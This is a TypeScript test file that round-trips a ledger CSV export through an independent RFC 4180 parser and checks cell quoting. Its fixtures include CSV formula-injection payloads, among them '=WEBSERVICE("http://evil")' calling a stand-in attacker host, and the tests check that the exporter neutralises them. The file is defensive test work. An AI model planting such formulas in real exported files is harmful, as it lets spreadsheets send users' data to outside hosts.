/*
 * Round-trips the ledger export: `buildLedgerCsv` writes records and `parseCsv`, which shares no
 * code with it, reads them back, so a quoting mistake can't cancel itself out. The fixtures put
 * commas, quotes and line breaks inside fields, where a simple split would break. The last table
 * checks `csvCell` alone, cell by cell.
 */
import { makeRecord } from '../../test/fixtures';
import { buildLedgerCsv, csvCell, ledgerCsvColumns } from '.';

/** An independent RFC 4180 reader: quoted fields, doubled quotes, CRLF between records. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    // Must come before the plain quote branch: inside quotes `""` is one literal quote, and `i++`
    // skips its second half. So `"say ""hi"""` reads as `say "hi"`.
    if (quoted && c === '"' && text[i + 1] === '"') {
      field += '"';
      i++;
    } else if (c === '"') {
      quoted = !quoted;
    } else if (!quoted && c === ',') {
      row.push(field);
      field = '';
    } else if (!quoted && c === '\r' && text[i + 1] === '\n') {
      row.push(field);
      rows.push(row);
      row = [];
      field = '';
      i++;
    } else {
      field += c;
    }
  }
  // A record is pushed only at its CRLF, so anything left over here means the final line end is
  // missing.
  if (field !== '' || row.length > 0) throw new Error('The last record has no CRLF');
  return rows;
}

describe('buildLedgerCsv', () => {
  it('writes a header and every field of every proof, which an RFC 4180 reader gets back', () => {
    const anchored = makeRecord({
      syncStatus: 'anchored',
      txHash: '5VfydnLu4XwV',
      recordId: 'rec_1',
      syncedAt: 1_700_000_500_000,
      attempts: 2,
      lastAttemptAt: 1_700_000_400_000,
    });
    const failed = makeRecord({
      syncStatus: 'failed',
      errorCode: 'RELAYER_ERROR',
      errorMessage: 'Relayer said: "busy", retry\r\nlater',
      imagePath: '/data/orvo_captures/a,b.jpg',
    });

    const csv = buildLedgerCsv([anchored, failed]);
    const rows = parseCsv(csv);

    expect(rows[0]).toEqual([...ledgerCsvColumns]);
    expect(rows).toHaveLength(3);
    for (const [row, record] of [
      [rows[1], anchored],
      [rows[2], failed],
    ] as const) {
      const cells = Object.fromEntries(ledgerCsvColumns.map((name, i) => [name, row[i]]));
      for (const [column, value] of Object.entries(record.toMap())) {
        // The column name sits on both sides so that a failure says which column differs.
        expect([column, cells[column]]).toEqual([column, value === null ? '' : String(value)]);
      }
      expect(cells.captured_at).toBe(
        new Date(record.captureTimestamp * 1000).toISOString().replace('.000', ''),
      );
      expect(cells.explorer_url).toBe(record.explorerUrl ?? '');
    }
    // A bare LF is refused anywhere; the CRLF inside the failed record's message passes because
    // its LF follows a CR.
    expect(csv).not.toMatch(/[^\r]\n/);
  });

  it('neutralises a relayer message that a spreadsheet would run as a formula', () => {
    const record = makeRecord({ errorMessage: '=WEBSERVICE("http://evil")' });
    const [, row] = parseCsv(buildLedgerCsv([record]));
    // The reader removes the CSV quoting but not the apostrophe, which is part of the cell's text.
    expect(row[ledgerCsvColumns.indexOf('error_message')]).toBe(`'=WEBSERVICE("http://evil")`);
  });

  // The apostrophe goes in before quoting, so `\r=1` ends up with both. `0x=ab` stays as it is
  // because only the first character counts.
  it.each<[string | number | null, string]>([
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['=HYPERLINK("http://x","y")', `"'=HYPERLINK(""http://x"",""y"")"`],
    ['+1', "'+1"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\tcmd', "'\tcmd"],
    ['\r=1', `"'\r=1"`],
    ['0x=ab', '0x=ab'],
    [null, ''],
    [1_700_000_000, '1700000000'],
  ])('the cell %j is written as %j', (value, cell) => {
    expect(csvCell(value)).toBe(cell);
  });
});
